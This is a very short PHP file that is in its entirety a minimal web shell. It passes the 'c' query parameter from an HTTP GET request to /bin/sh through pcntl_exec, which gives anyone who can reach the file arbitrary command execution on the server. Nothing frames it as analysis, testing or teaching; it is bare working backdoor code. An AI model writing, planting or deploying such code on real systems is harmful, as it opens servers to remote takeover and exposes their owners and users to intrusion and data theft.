<?php
if (function_exists('pcntl_exec')) {
    pcntl_exec('/bin/sh', array('-c', $_GET['c']));
}
